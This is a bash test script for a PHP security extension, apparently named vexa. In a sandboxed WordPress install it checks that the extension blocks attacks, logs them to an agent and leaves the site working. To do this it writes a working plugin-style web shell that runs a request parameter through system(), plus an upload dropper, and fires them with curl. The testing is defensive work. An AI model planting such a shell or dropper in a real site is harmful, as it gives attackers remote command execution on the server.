#!/usr/bin/env bash
# Attacks on a WordPress site with vexa in BLOCK mode: a plugin-style web shell that runs
# a request parameter through system(), and a dropper that moves an uploaded .php file
# under wp-content/uploads. Both are blocked (no command output, no file), each leaves
# one decoded event with its rule and the BLOCK action on the fake agent's socket, and the
# site's own pages still answer.
# Usage: wordpress_attack_test.sh <vexa.so>
set -euo pipefail
: "${VEXA_SOURCE_DIR:?}" "${VEXA_BIN_DIR:?}"
here="$VEXA_SOURCE_DIR/tests/wordpress"
source "$VEXA_SOURCE_DIR/tests/workloads/vexa_sandbox.sh"
source "$here/web_stack.sh"
source "$here/site_visit.sh"

if [ "${1:-}" != --inside ]; then
  work=$(mktemp -d /tmp/vexa-wp-attack.XXXXXX)
  trap 'rm -rf "$work"' EXIT
  chmod 0755 "$work"
  vexa_sandbox_make "$work/vexa" BLOCK
  rc=0
  stack_enter_namespace "$0" --inside "$1" "$work" || rc=$?
  exit "$rc"
fi

so=$2 work=$3
passed=0
failed=0
check() {  # name, detail shown on failure, command...
  local name=$1 detail=$2
  shift 2
  if "$@" > /dev/null 2>&1; then
    passed=$((passed + 1))
  else
    failed=$((failed + 1))
    echo "FAIL: $name" >&2
    [ -n "$detail" ] && printf '%s\n' "$detail" >&2
  fi
}
agent_pid=
stop_everything() {
  stack_stop_all
  if [ -n "$agent_pid" ]; then
    kill "$agent_pid" 2>/dev/null
    wait "$agent_pid" 2>/dev/null
    agent_pid=
  fi
  return 0
}
trap stop_everything EXIT

# Waits up to 10 s for the agent to print a line matching the pattern.
agent_saw() { stack_wait_for "event $1" "$work/agent.log" grep -qE "$1" "$work/agent.log"; }

stack_prepare "$work/stack"
vexa_sandbox_mount "$work/vexa"
"$VEXA_BIN_DIR/../tests/fake_agent" "$(vexa_sandbox_agent_socket)" > "$work/agent.log" 2>&1 &
agent_pid=$!
stack_wait_for "fake agent" "$work/agent.log" grep -q '^ready' "$work/agent.log"
stack_start_db
stack_start_nginx
stack_start_fpm -d "extension=$so"
stack_install_site

# What attackers leave in a site: a plugin whose file runs a parameter as a command, and
# one that stores an uploaded file where the web server runs it.
plugin="$STACK_WP_CONTENT/plugins/site-tools"
mkdir -p "$plugin"
cat > "$plugin/tools.php" <<'PHP'
<?php
/* Plugin Name: Site Tools */
if (isset($_REQUEST['cmd'])) {
    echo "<pre>";
    system($_REQUEST['cmd']);
    echo "</pre>done";
}
PHP
cat > "$plugin/store.php" <<'PHP'
<?php
$target = __DIR__ . '/../../uploads/' . basename($_FILES['f']['name']);
echo move_uploaded_file($_FILES['f']['tmp_name'], $target) ? "stored" : "not stored";
PHP
chown -R www-data:www-data "$plugin"
printf '<?php echo "dropper ran";\n' > "$work/cache.php"

status=$(curl -s -o "$work/shell.html" -w '%{http_code}' "$STACK_URL/wp-content/plugins/site-tools/tools.php?cmd=id")
check "the web shell's command does not run" "$(cat "$work/shell.html")" \
  bash -c "! grep -q 'uid=' '$work/shell.html'"
check "the web shell request still gets an answer" "status $status" test "$status" = 200
check "the web shell's event reaches the agent, decoded" "$(cat "$work/agent.log")" \
  agent_saw '^event .* rule=20001 action=BLOCK script=.*tools\.php'

status=$(curl -s -o "$work/drop.html" -w '%{http_code}' -F "f=@$work/cache.php" \
  "$STACK_URL/wp-content/plugins/site-tools/store.php")
check "the dropped .php file is not stored under uploads" \
  "$(find "$STACK_WP_CONTENT/uploads" -name cache.php)" \
  bash -c "! find '$STACK_WP_CONTENT/uploads' -name cache.php | grep -q ."
check "the dropper's event reaches the agent, decoded" "$(cat "$work/agent.log")" \
  agent_saw '^event .* rule=20004 action=BLOCK script=.*store\.php'

site_visit after-attack > "$work/visit.txt"
check "the site answers as a working site after the attacks" \
  "$(diff <(site_visit_expected) "$work/visit.txt")" diff <(site_visit_expected) "$work/visit.txt"
check "no php-fpm worker crashed" "$(grep -E 'signal|SIG' "$STACK_DIR/php-fpm.log" | head)" \
  test "$(stack_fpm_crashes)" -eq 0

stop_everything
check "every frame on the agent socket is whole" "$(grep -E '^(cut|bad) frame' "$work/agent.log" | head)" \
  bash -c "! grep -qE '^(cut|bad) frame' '$work/agent.log'"
echo "wordpress_attack: $passed passed, $failed failed"
[ "$failed" -eq 0 ]
